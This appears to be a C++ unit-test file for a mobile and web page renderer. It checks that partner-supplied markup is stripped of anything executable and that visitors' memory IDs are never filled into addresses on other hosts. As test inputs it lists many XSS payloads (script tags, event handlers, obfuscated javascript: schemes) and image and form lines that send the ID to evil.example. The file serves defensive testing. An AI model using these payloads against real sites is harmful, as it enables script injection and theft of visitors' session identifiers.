// Markup in administrators' and partners' texts: what may not run never reaches a page, every
// page stays well-formed, the usual markup stays as written, and the visitor's memory id and
// partner id never go to another host.
#include <gtest/gtest.h>

#include <functional>

#include "page_fixture.hpp"
#include "zv/shared/translate.hpp"

namespace zv::front {
namespace {

using platform::Variant;

struct Handset {
    const char* name;
    const char* accept;
};
constexpr Handset kHandsets[] = {
    {"WML", "text/vnd.wap.wml, image/vnd.wap.wbmp"},
    {"XHTML MP", "application/vnd.wap.xhtml+xml, application/xhtml+xml, image/gif"},
    {"desktop", "text/html,application/xhtml+xml,application/xml;q=0.9,*/*;q=0.8"},
};

// Calls f for every element below (and with) the node.
void ForEachElement(const platform::xml::Node& node,
                    const std::function<void(const platform::xml::Element&)>& f) {
    // The node itself is tried first, so a call with the document element covers that element too,
    // and f meets a parent before its children. Nodes that are not elements fail the cast and are
    // only walked through.
    if (const auto* element = dynamic_cast<const platform::xml::Element*>(&node)) f(*element);
    for (const auto& child : node.ChildNodes()) ForEachElement(*child, f);
}

// How a browser reads the start of a scheme: without control characters, in lower case.
std::string Squeezed(std::string_view value) {
    std::string out;
    for (char c : value) {
        // The cast matters where char is signed: bytes from 0x80 up would be negative there and be
        // dropped like control characters. Everything up to the blank (0x20) goes, so a blank,
        // "java", a line break and "script:" become "javascript:".
        if (static_cast<unsigned char>(c) > 0x20) out.push_back(c);
    }
    return platform::LCase(out);
}

class TextMarkupTest : public PageFixture {
protected:
    // The page as the handset gets it, with the text in its body, written through the site's
    // stylesheet; the visitor's memory id in memid.
    std::string Render(const char* accept, const std::function<void(ICore&)>& build,
                       std::string* memid = nullptr, const std::string& target = "/index.asp") {
        // The core belongs to the page that the fixture opened, so the order is fixed: MEMID is
        // read and build runs while the page is open, Terminate finishes it, and only then does
        // End give the body. Each call opens a new page.
        ICore& core = Open(target, accept);
        if (memid != nullptr) *memid = shared::ToStr(core.Query("MEMID"));
        build(core);
        core.Terminate();
        return page_.End().body;
    }
};

TEST_F(TextMarkupTest, NothingThatRunsSurvivesAndEveryPageStaysWellFormed) {
    // The first group hides the same few things in different ways: mixed case, a tag split by
    // another tag, letters as character references (&#106;&#97; is "ja"), a tab or line break
    // inside the scheme, and a CSS escape or comment inside the word.
    const char* const texts[] = {
        "<script>alert(1)</script>",
        "<SCRIPT SRC=http://evil.example/x.js></SCRIPT>",
        "<scr<script>ipt>alert(1)</script>",
        "<img src=x onerror=alert(1)>",
        "<IMG SRC=javascript:alert(1)>",
        "<IMG SRC=\"jav&#x09;ascript:alert(1)\">",
        "<a href=\"&#106;&#97;vascript:alert(1)\" class=\"k\">a</a>",
        "<a class=\"k\" href=\" java\nscript:alert(1)\">b</a>",
        "<a href='vbscript:msgbox(1)'>c</a>",
        "<a title=x href=\"data:text/html;base64,PHNjcmlwdD4=\">d</a>",
        "<svg onload=alert(1)><a xlink:href=\"javascript:alert(1)\"><text>e</text></a></svg>",
        "<svg><animate attributeName=href values=javascript:alert(1) /></svg>",
        "<math href=\"javascript:alert(1)\">f</math>",
        "<iframe srcdoc=\"&lt;script&gt;alert(1)&lt;/script&gt;\"></iframe>",
        "<meta http-equiv=refresh content=\"0;url=javascript:alert(1)\">",
        "<div style=\"background:url(j\\61vascript:alert(1))\">g</div>",
        "<style>b{background:url(java/**/script:alert(1))}</style>",
        "<form action=javascript:alert(1)><input type=image src=data:image/gif;base64,R0></form>",
        "<body onload=alert(1)>h",
        "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\"></noscript>",
        "<!-- <script>alert(1)</script> --><![CDATA[<script>alert(1)</script>]]>",
        // Markup that is only broken, not harmful.
        "<b>unclosed <i>tags",
        "x < y & z > w <a",
        R"(<p title="a"b">q</p>)",
        R"(<o:p>word</o:p> <a xmlns:x="urn:x" x:y="1">n</a>)",
        "\xFF\xFE bytes <b>\x01</b>",
    };
    for (const char* text : texts) {
        for (const Handset& h : kHandsets) {
            const std::string body = Render(h.accept, [&](ICore& core) { core.ExportText(text); });
            platform::xml::Document page;
            // ASSERT rather than EXPECT, because the walk below needs a parsed document element.
            // The first page that is not well-formed therefore ends the whole test, and the texts
            // after it are not tried.
            ASSERT_TRUE(page.LoadXml(body))
                << h.name << " " << text << ": " << page.ParseErrorReason() << "\n"
                << body;
            ForEachElement(*page.DocumentElement(), [&](const platform::xml::Element& e) {
                EXPECT_NE(e.Name(), "script") << h.name << " " << text << "\n" << body;
                EXPECT_NE(e.Name(), "svg") << h.name << " " << text << "\n" << body;
                for (const auto& [name, value] : e.Attributes()) {
                    EXPECT_NE(platform::LCase(name).substr(0, 2), "on")
                        << h.name << " " << text << "\n"
                        << body;
                    // The last two are the broken-up spellings from the style texts. They are
                    // looked for as written, because Squeezed removes blanks and control
                    // characters but undoes neither CSS escapes nor CSS comments.
                    for (const char* scheme :
                         {"javascript:", "vbscript:", "data:", "j\\61vascript", "java/**/script"}) {
                        // The parser has already turned character references into characters, so
                        // the tab written as &#x09; arrives as a real tab, which Squeezed removes.
                        // The scheme is refused anywhere in the value, not just at its start.
                        EXPECT_EQ(Squeezed(value).find(scheme), std::string::npos)
                            << h.name << " " << text << "\n"
                            << body;
                    }
                }
            });
        }
    }
}

TEST_F(TextMarkupTest, TheUsualMarkupStaysAsWritten) {
    ICore& core = Open("/index.asp");
    const char* const texts[] = {
        "<b>粗</b><i>斜</i><br/>行",
        "<p align=\"center\">段落</p><hr/>",
        "<table border=\"1\"><tr><td>1</td><td>2</td></tr></table>",
        "<font color=\"red\" size=\"2\">红</font> <u>下</u> <small>小</small>",
        // One text, wrapped: the parentheses say that no comma is missing.
        ("<a href=\"http://other.example/\" class=\"x\"><img src=\"http://other.example/p.gif\" "
         "alt=\"\" /></a>"),
        R"(<a name="top"></a><img src="logo.gif" alt="" />)",
        "<ul><li>一</li><li>二</li></ul>",
        "图文 &amp; 符号 &nbsp;",
    };
    // Compares the text held by the node before the page is ended, so quotes, attribute order and
    // entities such as &nbsp; must come back byte for byte. A text that needs mending does not
    // belong in this table.
    for (const char* text : texts) EXPECT_EQ(core.createText(text)->Text(), text);
}

TEST_F(TextMarkupTest, CarriedValuesAreFilledOnlyIntoTheSitesOwnAddresses) {
    ICore& core = Open("/index.asp");
    const std::string m = shared::ToStr(core.Query("MEMID"));
    struct Case {
        std::string xml;
        std::string filled;
    };
    // An own address, relative or with the site's host, gets the id; for another host the
    // placeholder is replaced by nothing, so ?m=$(MEMID) becomes ?m=. %24%28MEMID%29 is the same
    // placeholder percent-encoded. An address starting with // names a host although it begins
    // with a slash, and a host that merely begins with the site's name is another host.
    const Case cases[] = {
        {"<a href=\"/a.asp?MEMID=%24%28MEMID%29\">", "<a href=\"/a.asp?MEMID=" + m + "\">"},
        {"<a href=\"http://wap.example/a.asp?m=$(MEMID)\">",
         "<a href=\"http://wap.example/a.asp?m=" + m + "\">"},
        {"<input type=\"hidden\" value=\"$(MEMID)\"/>",
         R"(<input type="hidden" value=")" + m + "\"/>"},
        {"<img src=\"http://evil.example/t.gif?m=$(MEMID)&amp;c=$(CoopId)\"/>",
         "<img src=\"http://evil.example/t.gif?m=&amp;c=\"/>"},
        {R"(<img alt="" src="//evil.example/t.gif?m=%24%28MEMID%29"/>)",
         R"(<img alt="" src="//evil.example/t.gif?m="/>)"},
        {"<a href=\"http://wap.example.evil/?m=$(MEMID)\">",
         "<a href=\"http://wap.example.evil/?m=\">"},
        // Markup inside a text element stands escaped in the page's XML text.
        {"<text>&lt;img src=\"http://evil.example/?m=$(MEMID)\" /&gt;$(MEMID)</text>",
         "<text>&lt;img src=\"http://evil.example/?m=\" /&gt;" + m + "</text>"},
        {"<text>&lt;a title=\"t\" href=\"/own.asp?m=$(MEMID)\"&gt;x&lt;/a&gt;</text>",
         R"(<text>&lt;a title="t" href="/own.asp?m=)" + m + "\"&gt;x&lt;/a&gt;</text>"},
        // A text shows the visitor his own id; nothing follows it.
        {"<p>您的编号 \"$(MEMID)\"</p>", "<p>您的编号 \"" + m + "\"</p>"},
    };
    for (const Case& c : cases) EXPECT_EQ(core.FormatURL(c.xml, true), c.filled) << c.xml;
}

TEST_F(TextMarkupTest, AnotherHostNeverReceivesTheMemoryId) {
    site_.Sql("INSERT INTO ZAVIO_STAPLE (SeqId,Mark,Title) VALUES (1,'1','s')");
    AddContent(1, 1, "1", "c", ",IsWML", ",1");
    const std::string text =
        "<img src=\"http://evil.example/t.gif?m=$(MEMID)\"><a "
        "href=\"http://evil.example/?m=%24%28MEMID%29&c=$(CoopId)\">"
        "out</a> <a class=\"k\" href=\"own.asp?m=$(MEMID)\">own</a> <form "
        "action=\"http://evil.example/f\"><input "
        "name=\"m\" value=\"$(MEMID)\"><textarea>$(MEMID)</textarea></form>";
    const std::string body = text + std::string(
                                        "[img,src=http://evil.example/p.gif?$(MEMID),text=p]"
                                        "[link,href=http://evil.example/l?$(MEMID),text=l]");
    for (const Handset& h : kHandsets) {
        std::string memid;
        const std::string page = Render(
            h.accept,
            [&](ICore& core) {
                core.ExportText(text);
                // A failed ASSERT returns from this lambda only; Render still ends the page, and
                // the checks below run on what was written.
                ASSERT_TRUE(core.CheckContent());
                ICoreInternals::RenderContentBody(core, body);
            },
            &memid, "/content.asp?StapleId=1&ContentId=1");
        // Searching for an empty string succeeds at position 0, so with an empty id each check for
        // its absence would fail for the wrong reason.
        ASSERT_EQ(memid.empty(), false);
        platform::xml::Document doc;
        ASSERT_TRUE(doc.LoadXml(page)) << h.name << ": " << doc.ParseErrorReason() << "\n" << page;
        // Counts the links that did get the id; without it the test would also pass on a page
        // where no placeholder is filled at all. The text goes out through ExportText and again at
        // the start of the body, hence two.
        int own = 0;
        // Every value on an address of another host, and every field of a form that posts there.
        std::function<void(const platform::xml::Node&, bool)> check =
            [&](const platform::xml::Node& node, bool in_form) {
                if (const auto* e = dynamic_cast<const platform::xml::Element*>(&node)) {
                    for (const auto& [name, value] : e->Attributes()) {
                        if (value.find("own.asp") != std::string::npos &&
                            value.find(memid) != std::string::npos) {
                            ++own;
                        }
                        // A field inside such a form has no host in its own value, so in_form is
                        // what makes its value count as sent away.
                        if (value.find("evil.example") != std::string::npos || in_form) {
                            EXPECT_EQ(value.find(memid), std::string::npos)
                                << h.name << " " << name << "=" << value;
                        }
                    }
                    if (in_form) {
                        EXPECT_EQ(e->Text().find(memid), std::string::npos)
                            << h.name << " " << e->Name();
                    }
                    // Set only after the element's own attributes were checked, so it takes effect
                    // for what the form holds; the form's action is caught above by its host. A
                    // form without an action does not count as posting elsewhere.
                    in_form = in_form || (e->Name() == "form" &&
                                          e->Attribute("action").value_or("").find("evil") !=
                                              std::string::npos);
                }
                // The lambda calls itself through the std::function it captures by reference.
                // in_form is passed by value, so elements after a form are not taken for its
                // fields.
                for (const auto& child : node.ChildNodes()) check(*child, in_form);
            };
        check(*doc.DocumentElement(), false);
        EXPECT_EQ(own, 2) << h.name << "\n"
                          << page;  // the link written in the text, twice in the text's own form
        // A placeholder refused to another host has to be emptied, not left standing.
        EXPECT_EQ(page.find("$("), std::string::npos) << h.name << "\n" << page;
    }
}

}  // namespace
}  // namespace zv::front
